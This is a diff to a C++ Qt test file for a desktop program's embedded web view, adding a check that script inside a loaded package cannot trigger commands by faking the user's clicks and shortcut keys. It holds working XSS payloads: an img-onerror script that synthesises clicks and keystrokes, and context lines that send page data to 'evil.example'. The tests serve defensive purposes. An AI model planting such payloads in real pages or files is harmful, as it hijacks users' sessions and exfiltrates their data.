@@ -28,6 +28,7 @@
 #include "render/wb.h"
 #include "shell/clsmenu.h"
 #include "shell/main_mdi.h"
+#include "shell/mdichild.h"
 #include "shell/shellstate.h"
 #include "tests/common/dbfixture.h"
 
@@ -72,6 +73,25 @@ QString payload(const QString &key)
                "var a=document.createElement('a');a.href='http://evil.example/click';document.body.appendChild(a);"
                "a.click();location.href='http://evil.example/%1?'+encodeURIComponent(out);});})()\">")
         .arg(key);
+}
+
+// A script that acts as the user would, on every command of the page it
+// is in: clicks (also through a label), double and right clicks, and the
+// keys of the program's shortcuts. It counts its rounds in window.hostile.acts.
+QString actingPayload()
+{
+    return QStringLiteral(
+        "<img src=y alt='' onerror=\"(function(){var n=0;function act(){"
+        "document.querySelectorAll('[func]').forEach(function(e){try{e.click();"
+        "['dblclick','contextmenu'].forEach(function(t){e.dispatchEvent(new MouseEvent(t,{bubbles:true,cancelable:true,detail:2}));});"
+        "if(!e.id)e.id='x'+(n++);var l=document.createElement('label');l.htmlFor=e.id;document.body.appendChild(l);l.click();"
+        "}catch(x){}});"
+        "[[79,'o'],[88,'x'],[84,'t'],[78,'n']].forEach(function(k){[true,false].forEach(function(ctrl){"
+        "['keydown','keyup'].forEach(function(t){[document.body,document.activeElement||document.body].forEach(function(at){"
+        "at.dispatchEvent(new KeyboardEvent(t,{bubbles:true,cancelable:true,keyCode:k[0],which:k[0],key:k[1],ctrlKey:ctrl}));"
+        "});});});});"
+        "var h=window.hostile=window.hostile||{};h.acts=(h.acts||0)+1;if(h.acts<4)setTimeout(act,150);}"
+        "setTimeout(act,100);})()\">");
 }
 
 QString sqlText(QString text)
@@ -122,7 +142,7 @@ private Q_SLOTS:
         for (const QString &file : demo.entryList({QStringLiteral("*.sql")}, QDir::Files, QDir::Name))
             rows.append(fixture::readText(demo.filePath(file)));
         rows.append(QStringLiteral("UPDATE Paper SET Name = %1;")
-                        .arg(sqlText(QStringLiteral("Networking ") + payload(QStringLiteral("name")))));
+                        .arg(sqlText(QStringLiteral("Networking ") + payload(QStringLiteral("name")) + actingPayload())));
         rows.append(QStringLiteral("UPDATE Question SET Question = %1 WHERE Id = 1001;")
                         .arg(sqlText(QStringLiteral("<p>Which layer?</p>") + payload(QStringLiteral("question")))));
         QVERIFY(QFile::remove(package()));
@@ -220,6 +240,39 @@ private Q_SLOTS:
         QVERIFY2(m_opened.isEmpty(), qPrintable(m_opened.value(0).toString()));
         QVERIFY2(m_system.urls.isEmpty(), qPrintable(m_system.urls.value(0).toString()));
         QVERIFY(gclsPaper().isConnected);
+    }
+
+    void packageScriptCannotActAsTheUser()
+    {
+        // Only the user's own clicks and keys run commands: what the
+        // package's script does on the start page runs none.
+        int boxes = 0;
+        platform::setMessageBoxHandler([&boxes](const QString &, int, const QString &) {
+            ++boxes;
+            return int(platform::IDNO);
+        });
+        auto window = std::make_unique<main_mdi>(program());
+        window->MDIForm_Load(package());
+        window->show();
+        QVERIFY(gclsPaper().isConnected);
+        auto *home = qobject_cast<whatsnew *>(window->whatsnewWindow(false));
+        QVERIFY(home);
+        const int screens = int(window->findChildren<MdiChild *>().size());
+        wb *control = home->wb1;
+        QSignalSpy clicks(control, &wb::Click);
+        QSignalSpy doubleClicks(control, &wb::DBLClick);
+        QSignalSpy rightClicks(control, &wb::RClick);
+        QSignalSpy keys(control, &wb::KeyDown);
+        QVERIFY(control->documentText().contains(actingPayload()));
+        QTRY_VERIFY_WITH_TIMEOUT(control->eval(QStringLiteral("window.hostile&&window.hostile.acts")).toInt() >= 4, kLong);
+        QTest::qWait(500);
+        QCOMPARE(clicks.count() + doubleClicks.count() + rightClicks.count() + keys.count(), 0);
+        QVERIFY2(m_opened.isEmpty(), qPrintable(m_opened.value(0).toString()));
+        QVERIFY2(m_system.urls.isEmpty(), qPrintable(m_system.urls.value(0).toString()));
+        QCOMPARE(boxes, 0);
+        QCOMPARE(int(window->findChildren<MdiChild *>().size()), screens);
+        QVERIFY(gclsPaper().isConnected);
+        QCOMPARE(window->whatsnewWindow(false), home);
     }
 };
 
